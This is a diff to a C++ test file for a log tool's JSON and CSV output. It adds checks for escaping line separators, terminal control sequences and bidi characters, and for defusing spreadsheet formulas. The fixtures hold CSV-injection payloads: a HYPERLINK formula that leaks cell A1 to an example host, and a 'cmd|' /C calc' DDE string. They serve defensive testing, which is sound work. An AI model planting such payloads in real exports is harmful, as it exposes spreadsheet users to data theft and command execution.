@@ -1,6 +1,7 @@
 // The output forms: JSON and JSON text sequences read back by a real JSON
 // parser, CSV read back by Python's csv module, ISO timestamps across
 // summer time, colours and the colour decision, the summary's text.
+#include <algorithm>
 #include <cstdio>
 #include <ctime>
 #include <fstream>
@@ -262,6 +263,22 @@ TEST_F(JsonOutputTest, RecordMembersComeFirstThenTheAddedOnes) {
     EXPECT_EQ(int64_t(object["status"]), 0);
 }
 
+// U+2028 and U+2029 end a line in JavaScript and in some viewers: JSON
+// writes them as escapes.
+TEST_F(JsonOutputTest, LineAndParagraphSeparatorsAreEscaped) {
+    JsonForm form(Zone::local(), nullptr, false);
+    const std::string record = "{\"type\":0,\"who\":\"p\xE2\x80\xA8q\xE2\x80\xA9r\"}";
+    RecordView view;
+    OutputRecord output;
+    output.recordJson = record;
+    output.view = &view;
+    output.line = "a\xE2\x80\xA8" "b\xE2\x80\xA9" "c";
+    const std::string json = form.render(output);
+    EXPECT_NE(json.find(R"("who":"p\u2028q\u2029r")"), std::string::npos) << json;
+    EXPECT_NE(json.find(R"("line":"a\u2028b\u2029c")"), std::string::npos) << json;
+    EXPECT_EQ(json.find("\xE2\x80"), std::string::npos) << json;
+}
+
 TEST_F(JsonOutputTest, ControlsAndBadBytesComeBackAsTheirCharacters) {
     const std::string fffd = "\xEF\xBF\xBD";
     const struct {
@@ -335,10 +352,73 @@ TEST_F(JsonOutputTest, FailedRecordsHaveNullsAndTheirStatusAndNoNameTwice) {
 // ---- CSV --------------------------------------------------------------------
 
 TEST(CsvOutputTest, FieldsAreQuotedAsRfc4180Says) {
-    EXPECT_EQ(csvRecord({"time", "severity", "text"}, nullptr), "time,severity,text\r\n");
-    EXPECT_EQ(csvRecord({"a", "b,c", "d\"e", "", "f\ng", "h\ri", " j "}, nullptr),
-              "a,\"b,c\",\"d\"\"e\",,\"f\ng\",\"h\ri\", j \r\n");
-    EXPECT_EQ(csvRecord({}, nullptr), "\r\n");
+    CsvForm escaped(nullptr, false), raw(nullptr, true);
+    EXPECT_EQ(escaped.render({"time", "severity", "text"}), "time,severity,text\r\n");
+    const std::vector<std::string_view> cells = {"a", "b,c", "d\"e", "", "f\ng", "h\ri", " j ", "k\tl"};
+    EXPECT_EQ(raw.render(cells), "a,\"b,c\",\"d\"\"e\",,\"f\ng\",\"h\ri\", j ,\"k\tl\"\r\n");
+    EXPECT_EQ(escaped.render(cells), "a,\"b,c\",\"d\"\"e\",,f\\ng,h\\ri, j ,\"k\tl\"\r\n");
+    EXPECT_EQ(escaped.render({}), "\r\n");
+}
+
+// A cell shows a text as the line form shows it in a UTF-8 locale, so that
+// neither a row nor a terminal can be forged; --raw keeps the bytes.
+TEST(CsvOutputTest, CellsAreEscapedAsTheLineIs) {
+    const std::string fffd = "\xEF\xBF\xBD";
+    const struct {
+        const char *what;
+        std::string cell, escaped, raw;
+    } cases[] = {
+        {"newline", "ok\nforged,row", "\"ok\\nforged,row\"", "\"ok\nforged,row\""},
+        {"carriage return", "a\rb", "a\\rb", "\"a\rb\""},
+        {"terminal title and clear", "\x1b[2J\x1b]0;x\x07 hi", "\\x1B[2J\\x1B]0;x\\x07 hi", "\x1b[2J\x1b]0;x\x07 hi"},
+        {"DEL and C1", "x\x7fy\xc2\x9bz", "x\\x7Fy\\u009Bz", "x\x7fy\xc2\x9bz"},
+        {"reordering", "a\u202Eb\u2066c\u2069", "a\\u202Eb\\u2066c\\u2069", "a\u202Eb\u2066c\u2069"},
+        {"separators and byte-order mark", "\uFEFFa\u2028b\u2029", "\\uFEFFa\\u2028b\\u2029", "\uFEFFa\u2028b\u2029"},
+        {"tab stays, quoted", "a\tb", "\"a\tb\"", "\"a\tb\""},
+        {"letters stay", "Zo\u00EB \U0001F600", "Zo\u00EB \U0001F600", "Zo\u00EB \U0001F600"},
+        {"bytes that are no character", "a\xff\xc3", "a\\xFF\\xC3", "a" + fffd + fffd},
+    };
+    CsvForm escaped(nullptr, false), raw(nullptr, true);
+    for (const auto &c : cases) {
+        EXPECT_EQ(escaped.render({c.cell}), c.escaped + "\r\n") << c.what;
+        EXPECT_EQ(raw.render({c.cell}), c.raw + "\r\n") << c.what << " (raw)";
+    }
+}
+
+// A text cell that a spreadsheet would run as a formula gets a leading
+// quote (OWASP's advice for CSV injection); a number stays a number, and
+// --raw keeps every cell as it is.
+TEST(CsvOutputTest, CellsThatWouldBeFormulasAreDefused) {
+    const struct {
+        std::string cell, escaped, raw;
+    } cases[] = {
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"open\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\"",
+         "\"=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\""},
+        {"+1+1", "'+1+1", "+1+1"},
+        {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0", "-2+3+cmd|' /C calc'!A0"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)", "@SUM(A1:A9)"},
+        {"\t=1", "\"'\t=1\"", "\"\t=1\""},
+        {"\r=1", "'\\r=1", "\"\r=1\""},
+        {"-", "'-", "-"},
+        {"-1.", "'-1.", "-1."},
+        {"-.5", "'-.5", "-.5"},
+        {"--1", "'--1", "--1"},
+        {"-1e5", "'-1e5", "-1e5"},
+        {"+1,5", "\"'+1,5\"", "\"+1,5\""},
+        // Plain numbers, and formula characters after the first.
+        {"-12", "-12", "-12"},
+        {"+3.5", "+3.5", "+3.5"},
+        {"-0.25", "-0.25", "-0.25"},
+        {"1797892800000", "1797892800000", "1797892800000"},
+        {"a=b", "a=b", "a=b"},
+        {" =1", " =1", " =1"},
+        {"", "", ""},
+    };
+    CsvForm escaped(nullptr, false), raw(nullptr, true);
+    for (const auto &c : cases) {
+        EXPECT_EQ(escaped.render({c.cell, "x"}), c.escaped + ",x\r\n") << c.cell;
+        EXPECT_EQ(raw.render({c.cell, "x"}), c.raw + ",x\r\n") << c.cell << " (raw)";
+    }
 }
 
 TEST(CsvOutputTest, ColumnsFollowTheFieldsWithTheBodyLast) {
@@ -366,6 +446,8 @@ std::string readWithPython(const std::string &path) {
     return out;
 }
 
+// Python's csv module reads back every cell, escaped or raw; escaped, each
+// record is one physical row.
 TEST(CsvOutputTest, PythonsCsvModuleReadsBackEveryCell) {
     const std::string fffd = "\xEF\xBF\xBD";
     const std::vector<std::vector<std::string>> rows = {
@@ -374,30 +456,46 @@ TEST(CsvOutputTest, PythonsCsvModuleReadsBackEveryCell) {
         {"", "a\nb", "c\r\nd", "e\rf"},
         {"\x1b[31m", "tab\there", "  spaced  ", "Gr\xC3\xBC\xC3\x9F" "e \xF0\x9F\x98\x80"},
         {"\xFF", "x\xC3", "\"", ","},
+        {"=1+1", "-5", "@x", "a\u202Eb"},
     };
-    const std::vector<std::vector<std::string>> expected = {
-        rows[0], rows[1], rows[2], rows[3], {fffd, "x" + fffd, "\"", ","},
+    const std::vector<std::vector<std::string>> escapedRows = {
+        rows[0],
+        rows[1],
+        {"", "a\\nb", "c\\r\\nd", "e\\rf"},
+        {"\\x1B[31m", "tab\there", "  spaced  ", rows[3][3]},
+        {"\\xFF", "x\\xC3", "\"", ","},
+        {"'=1+1", "-5", "'@x", "a\\u202Eb"},
     };
-    TempDir dir;
-    std::string csv;
-    for (const auto &row : rows) csv += csvRecord(std::vector<std::string_view>(row.begin(), row.end()), nullptr);
+    std::vector<std::vector<std::string>> rawRows = rows;
+    rawRows[4] = {fffd, "x" + fffd, "\"", ","};
     // Native text in another code page goes through the converter.
-    csv += csvRecord({"Sch\xE4" "dlich", "\xA4", "plain", "\xFC,\xFC"}, latin1ToUtf8);
-    const std::string path = dir.write("out.csv", csv);
+    const std::vector<std::string_view> native = {"Sch\xE4" "dlich", "\xA4", "plain", "\xFC,\xFC"};
+    const std::vector<std::string> nativeRead = {"Sch\xC3\xA4" "dlich", "\xC2\xA4", "plain", "\xC3\xBC,\xC3\xBC"};
+    for (const bool isRaw : {false, true}) {
+        CsvForm form(nullptr, isRaw), fromNative(latin1ToUtf8, isRaw);
+        std::string csv;
+        for (const auto &row : rows) csv += form.render(std::vector<std::string_view>(row.begin(), row.end()));
+        csv += fromNative.render(native);
+        std::vector<std::vector<std::string>> expected = isRaw ? rawRows : escapedRows;
+        expected.push_back(nativeRead);
+        if (!isRaw) {
+            EXPECT_EQ(std::count(csv.begin(), csv.end(), '\n'), static_cast<long>(expected.size())) << csv;
+        }
 
-    simdjson::dom::parser parser;
-    simdjson::dom::array read;
-    const std::string json = readWithPython(path);
-    ASSERT_EQ(parser.parse(json).get(read), simdjson::SUCCESS) << json;
-    std::vector<std::vector<std::string>> cells;
-    for (simdjson::dom::element row : read) {
-        cells.emplace_back();
-        const simdjson::dom::array rowCells = row.get_array().value();
-        for (simdjson::dom::element cell : rowCells) cells.back().emplace_back(std::string_view(cell));
+        TempDir dir;
+        const std::string path = dir.write("out.csv", csv);
+        simdjson::dom::parser parser;
+        simdjson::dom::array read;
+        const std::string json = readWithPython(path);
+        ASSERT_EQ(parser.parse(json).get(read), simdjson::SUCCESS) << json;
+        std::vector<std::vector<std::string>> cells;
+        for (simdjson::dom::element row : read) {
+            cells.emplace_back();
+            const simdjson::dom::array rowCells = row.get_array().value();
+            for (simdjson::dom::element cell : rowCells) cells.back().emplace_back(std::string_view(cell));
+        }
+        EXPECT_EQ(cells, expected) << (isRaw ? "raw" : "escaped");
     }
-    std::vector<std::vector<std::string>> all = expected;
-    all.push_back({"Sch\xC3\xA4" "dlich", "\xC2\xA4", "plain", "\xC3\xBC,\xC3\xBC"});
-    EXPECT_EQ(cells, all);
 }
 #endif
 
